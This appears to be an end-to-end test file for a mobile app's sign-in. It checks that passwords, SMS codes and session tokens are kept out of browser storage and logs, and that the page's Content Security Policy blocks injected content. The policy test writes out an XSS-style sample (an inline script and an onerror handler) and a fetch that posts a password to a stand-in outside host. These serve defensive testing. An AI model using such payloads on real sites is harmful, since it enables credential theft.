// After signing in, nothing of the password, the session token, the SMS code or the request's
// validation string is in the console, web storage, IndexedDB or cookies; and the start page's policy
// stops a script that got into the page from running or sending what it read.
import { storedText } from '../support/stored.mjs';
import { until } from '../support/until.mjs';

const MOBILE = '13800000001';
const PASSWORD = 'abc123';
const CODE = '123456';
const REQUEST_KEY = 'api/user/customer/registerOrLogin/appRequest';

const field = (t, page, id) => t.byTestId(page, id).locator('input');

async function signInPage(t, device) {
  const page = device ? await t.newPage({ device }) : await t.newPage();
  const lines = [];
  page.on('console', (msg) => lines.push(msg.text()));
  await page.goto(t.baseUrl);
  await page.locator('ion-tab-bar').first().waitFor();
  await page.locator('ion-tab-button').nth(3).click();
  await page.locator('ion-modal page-signin').waitFor();
  return { page, lines };
}

async function signedIn(page) {
  await page.locator('ion-modal').waitFor({ state: 'detached' });
  await until(() => page.evaluate(() => !!document.querySelector('page-ticket-list')), 'the ticket wallet');
}

async function assertNothingKept(t, page, lines, secrets) {
  const kept = await storedText(page);
  for (const secret of secrets) {
    t.assert.ok(!kept.includes(secret), `browser storage holds ${secret.slice(0, 3)}…`);
    t.assert.deepEqual(lines.filter((line) => line.includes(secret)), [], `console shows ${secret.slice(0, 3)}…`);
  }
}

export const tests = [
  {
    name: 'secrets: an SMS sign-in in a desktop browser keeps no code, validation string or token',
    async run(t) {
      const { page, lines } = await signInPage(t);
      await field(t, page, 'signin-mobile').fill(MOBILE);
      await t.byTestId(page, 'signin-request-key').click();
      await until(async () => (await t.double.calls(REQUEST_KEY, 'POST')).length === 1, 'the code request');
      await field(t, page, 'signin-code').fill(CODE);
      await t.byTestId(page, 'signin-login-key').click();
      await signedIn(page);
      const [request] = await t.double.calls(REQUEST_KEY, 'POST');
      const tokens = Object.keys((await t.double.db()).sessions);
      t.assert.ok(tokens.length > 0);
      await assertNothingKept(t, page, lines, [CODE, request.body.validatedStr, ...tokens]);
    },
  },
  {
    name: 'secrets: a password sign-in on a phone keeps no password or token in the web view',
    async run(t) {
      const { page, lines } = await signInPage(t, 'ios');
      await t.byTestId(page, 'signin-to-password').click();
      await field(t, page, 'signin-username').fill(MOBILE);
      await field(t, page, 'signin-password').fill(PASSWORD);
      await t.byTestId(page, 'signin-login').click();
      await signedIn(page);
      const tokens = Object.keys((await t.double.db()).sessions);
      await assertNothingKept(t, page, lines, [PASSWORD, ...tokens]);
    },
  },
  {
    name: 'secrets: the start page\'s policy stops injected scripts, handlers, outside requests and frames',
    async run(t) {
      t.expectPolicyViolation(/./);
      t.allowConsoleError(/Content Security Policy/);
      const page = await t.open({ device: 'ios', secureStorage: { 'user.auth': JSON.stringify({ username: MOBILE, password: PASSWORD }) } });
      const policy = await page.evaluate(() => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content ?? '');
      const directives = Object.fromEntries(policy.split(';').map((d) => d.trim().split(/\s+/)).map(([name, ...values]) => [name, values.join(' ')]));
      t.assert.equal(directives['script-src'], "'self'");
      t.assert.equal(directives['object-src'], "'none'");
      t.assert.equal(directives['base-uri'], "'self'");
      t.assert.equal(directives['frame-src'], "'none'");
      t.assert.equal(await page.locator('[onload], [onerror], [onclick]').count(), 0, 'the start page has no inline handler');
      await page.evaluate(() => {
        const script = document.createElement('script');
        script.textContent = "window.__pwned = 'inline script'";
        document.body.append(script);
        const box = document.createElement('div');
        box.innerHTML = `<img src="x" onerror="window.__pwned = 'handler'"><img src="http://outside.invalid/p.png"><iframe src="http://outside.invalid/f"></iframe>`;
        document.body.append(box);
        window.__sent = fetch('http://outside.invalid/collect', { method: 'POST', body: 'password' }).then(() => 'sent', () => 'refused');
      });
      const kinds = ['script-src-elem', 'script-src-attr', 'img-src', 'frame-src', 'connect-src'];
      await until(() => kinds.every((k) => t.policyViolations().some((v) => v.includes(` ${k} `))), 'a report of each breach');
      t.assert.equal(await page.evaluate(() => window.__pwned ?? null), null, 'nothing injected ran');
      t.assert.equal(await page.evaluate(() => window.__sent), 'refused', 'nothing was sent outside');
    },
  },
];
